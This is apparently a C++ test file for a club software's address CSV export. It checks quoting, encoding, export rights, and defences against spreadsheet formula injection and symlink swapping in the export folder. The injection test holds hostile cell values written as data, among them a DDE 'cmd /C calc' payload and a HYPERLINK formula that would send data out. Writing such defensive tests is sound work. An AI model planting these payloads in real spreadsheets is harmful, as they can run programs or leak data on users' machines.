// The address export: the file a spreadsheet reads, checked by Python's csv module as an independent reader.

#include "AddressModuleFixture.h"

#include "LinkAtTheName.h"
#include "members/addresses/AddressCsvExport.h"
#include "platform/Clock.h"
#include "spooler/PdfPrinterProvider.h"
#include "SwappedFolders.h"
#include "TimeBounds.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>

#include <functional>
#include <map>

namespace {

// The rows of the file as Python's csv module reads them (";" separated, UTF-8 with byte-order mark).
QJsonArray addressExportRowsByPython(const QString &path)
{
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n"),
                  path});
    python.waitForFinished(testtime::bound(30000));
    return QJsonDocument::fromJson(python.readAllStandardOutput()).array();
}

} // namespace

TEST_F(AddressModuleFixture, ExportWritesEveryRowAsAnIndependentReaderReadsIt)
{
    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
        GTEST_SKIP() << "python3 is needed as the independent CSV reader";
    execute(QStringLiteral("UPDATE ADRESSEN SET STRASSE = ? WHERE ID = ?"),
            {QStringLiteral("Am \"Alten\" Markt; Hof 2"), anna});
    execute(QStringLiteral("UPDATE ADRESSEN SET ORT = ? WHERE ID = ?"), {QStringLiteral("Groß-Gerau"), lea});
    module->Reload();
    QTemporaryDir folder;
    chosenFile = folder.filePath(QStringLiteral("export.csv"));
    entry("mnuExportExcel")->trigger();
    EXPECT_EQ(lastMessage(), QStringLiteral("Der Export wurde erfolgreich durchgeführt."));
    EXPECT_EQ(fileDialogTitle, QStringLiteral("Exportdatei speichern unter"));
    EXPECT_TRUE(fileDialogStart.endsWith(
        QStringLiteral("Adressen_%1.csv").arg(platform::today().toString(QStringLiteral("yyyyMMdd")))));

    QFile raw(chosenFile);
    ASSERT_TRUE(raw.open(QIODevice::ReadOnly));
    const QByteArray bytes = raw.readAll();
    EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(bytes.contains("\"Am \"\"Alten\"\" Markt; Hof 2\";"));
    EXPECT_EQ(bytes.count("\r\n"), 5);
    // Every line, the header's too, holds its fields in double quotes.
    for (const QByteArray &line : bytes.mid(3).split('\n'))
        if (!line.isEmpty())
            EXPECT_TRUE(line.startsWith('"') && line.endsWith("\"\r")) << line.toStdString();

    const QJsonArray rows = addressExportRowsByPython(chosenFile);
    ASSERT_EQ(rows.size(), 5);
    EXPECT_EQ(rows[0].toArray().toVariantList(),
              QVariantList({QStringLiteral("MITGL-NR"), QStringLiteral("VORNAME"), QStringLiteral("NACHNAME"),
                            QStringLiteral("STRASSE"), QStringLiteral("LAND"), QStringLiteral("PLZ"),
                            QStringLiteral("ORT"), QStringLiteral("TELEFON PRIVAT"),
                            QStringLiteral("TELEFON GESCHAEFTLICH"), QStringLiteral("E-MAIL PRIVAT")}));
    const QJsonArray becker = rows[1].toArray();
    EXPECT_EQ(becker[0].toString(), QStringLiteral("101"));
    EXPECT_EQ(becker[1].toString(), QStringLiteral("Anna"));
    EXPECT_EQ(becker[2].toString(), QStringLiteral("Becker"));
    EXPECT_EQ(becker[3].toString(), QStringLiteral("Am \"Alten\" Markt; Hof 2"));
    const QJsonArray wagner = rows[3].toArray();
    EXPECT_EQ(wagner[0].toString(), QString()); // a contact: no member number
    EXPECT_EQ(wagner[6].toString(), QStringLiteral("Groß-Gerau"));
}

TEST_F(AddressModuleFixture, ExportNeedsItsRightAndAFileName)
{
    QTemporaryDir folder;
    chosenFile = folder.filePath(QStringLiteral("export.csv"));
    // Right 118 is not held by the fixture's user.
    execute(QStringLiteral("DELETE FROM RECHTEZUORDNUNG WHERE NR_RECHT = 118"));
    entry("mnuExportWord")->trigger();
    EXPECT_FALSE(QFile::exists(chosenFile));
    EXPECT_TRUE(fileDialogTitle.isEmpty());

    grant(*application->USER()->Item(1), 118);
    chosenFile.clear(); // the dialog cancelled
    entry("mnuExportWord")->trigger();
    EXPECT_EQ(fileDialogTitle, QStringLiteral("Exportdatei speichern unter"));
    EXPECT_TRUE(messages.size() == 1u); // only the refused right before
}

// Names and addresses are typed or converted by anyone, and the README invites opening the export by double click: a
// cell that begins like a formula ("=", "+", "-", "@", or a tab or carriage return before them) would be run by the
// spreadsheet, fetching web addresses with the sheet's data or starting programs. Such a cell begins with an
// apostrophe, which spreadsheets take for "text"; a plain number and a sign inside a text stay as they are.
TEST_F(AddressModuleFixture, ExportMarksEveryCellASpreadsheetWouldRunAsText)
{
    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
        GTEST_SKIP() << "python3 is needed as the independent CSV reader";
    const struct
    {
        const char *member;
        const char *column;
        int field;
        QString stored;
        bool marked;
    } cases[] = {
        {"101", "NAME1", 2, QStringLiteral("=HYPERLINK(\"https://example.org/?\"&A2;\"Mehr\")"), true},
        {"101", "VORNAME", 1, QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"), true},
        {"101", "STRASSE", 3, QStringLiteral("+49 Weg 1"), true},
        {"101", "LAND", 4, QStringLiteral("\t=1+1"), true},
        {"101", "ORT", 6, QStringLiteral("-Nord"), true},
        {"102", "STRASSE", 3, QStringLiteral("\r=1+1"), true},
        {"102", "PLZ", 5, QStringLiteral("-12,50"), false},
        {"102", "ORT", 6, QStringLiteral("Kassel - Nord"), false},
        {"102", "VORNAME", 1, QStringLiteral("'=1+1"), false},
    };
    for (const auto &c : cases)
        execute(QStringLiteral("UPDATE ADRESSEN SET %1 = ? WHERE MITGL_NR = ?").arg(QLatin1String(c.column)),
                {c.stored, QString::fromLatin1(c.member).toInt()});
    module->Reload();
    QTemporaryDir folder;
    chosenFile = folder.filePath(QStringLiteral("export.csv"));
    entry("mnuExportExcel")->trigger();
    ASSERT_EQ(lastMessage(), QStringLiteral("Der Export wurde erfolgreich durchgeführt."));

    std::map<QString, QJsonArray> byNumber;
    for (const QJsonValue row : addressExportRowsByPython(chosenFile))
        byNumber[row.toArray()[0].toString()] = row.toArray();
    for (const auto &c : cases) {
        SCOPED_TRACE(std::string(c.member) + " " + c.column);
        ASSERT_EQ(byNumber.count(QLatin1String(c.member)), 1u);
        EXPECT_EQ(byNumber[QLatin1String(c.member)][c.field].toString(),
                  c.marked ? QLatin1Char('\'') + c.stored : c.stored);
    }
}

// The export proposes its name in the club's export folder, where anyone who may write the club folder can put a link
// beforehand: "Speichern" with that name replaces the link by the export, and the file it points to (a start-up file
// of the user's, or a name where nothing is yet) stays as it was.
TEST_F(AddressModuleFixture, ALinkAtTheNameItWritesIsReplacedAndWhatItPointsToStaysAsItWas)
{
    QTemporaryDir exportFolder;
    testfiles::expectEveryLinkReplaced({
        {"the addresses exported at the proposed name",
         [&] { return chosenFile = exportFolder.filePath(members::addresses::proposedExportFileName()); },
         [this] {
             messages.clear();
             entry("mnuExportExcel")->trigger();
             EXPECT_EQ(lastMessage(), QStringLiteral("Der Export wurde erfolgreich durchgeführt."));
             EXPECT_TRUE(fileDialogStart.endsWith(QLatin1Char('/') + members::addresses::proposedExportFileName()));
         },
         [](const QString &exported) {
             EXPECT_TRUE(testfiles::bytes(exported).startsWith("\xEF\xBB\xBF\"MITGL-NR\";\"VORNAME\";"));
         }},
    });
}

// Another member of the club's group sets the club's export folder aside and puts a link to a folder of the user's in
// its place while the user works: the address exports and the PDF printer's file write nothing there, name the link,
// and never say they succeeded; the PDF printer's dialog does not start in the folder the link points to.
TEST_F(AddressModuleFixture, AnExportFolderSwappedForALinkTakesNoExportAndNamesTheLink)
{
    const testfiles::UsersFolder users([](const QString &) {});
    const QString exportFolder = folder.filePath(QStringLiteral("EXPORT"));
    ASSERT_TRUE(QDir().mkpath(exportFolder));
    ASSERT_TRUE(QDir().rename(exportFolder, exportFolder + QStringLiteral(".weg")));
    ASSERT_TRUE(QFile::link(users.path(), exportFolder));
    const QString pdfFolderBefore = spooler::PdfPrinterProvider::folder();
    const struct
    {
        const char *what;
        QString file;
        std::function<void()> road;
    } roads[] = {
        {"Daten nach Excel exportieren", QStringLiteral("Adressen.csv"),
         [this] { entry("mnuExportExcel")->trigger(); }},
        {"Daten nach Word (Serienbrief) exportieren", QStringLiteral("Serienbrief.csv"),
         [this] { entry("mnuExportWord")->trigger(); }},
        {"the PDF printer's file", QStringLiteral("Fehlerbericht.pdf"),
         [&] {
             spooler::PdfPrinterProvider printer;
             spooler::PdfPrinterProvider::setFolder(exportFolder);
             EXPECT_EQ(printer.beginJob(QStringLiteral("Fehlerbericht")), nullptr);
             spooler::PdfPrinterProvider::setFolder(pdfFolderBefore);
             EXPECT_FALSE(fileDialogStart.startsWith(exportFolder)) << fileDialogStart.toStdString();
         }},
    };
    for (const auto &road : roads) {
        SCOPED_TRACE(road.what);
        messages.clear();
        chosenFile = QDir(exportFolder).filePath(road.file);
        road.road();
        const QString said = lastMessage();
        EXPECT_TRUE(said.contains(QDir::toNativeSeparators(exportFolder)) && said.contains(QStringLiteral("Verweis")))
            << said.toStdString();
        EXPECT_FALSE(said.contains(QStringLiteral("erfolgreich"))) << said.toStdString();
        EXPECT_EQ(users.changed(), "");
    }
}
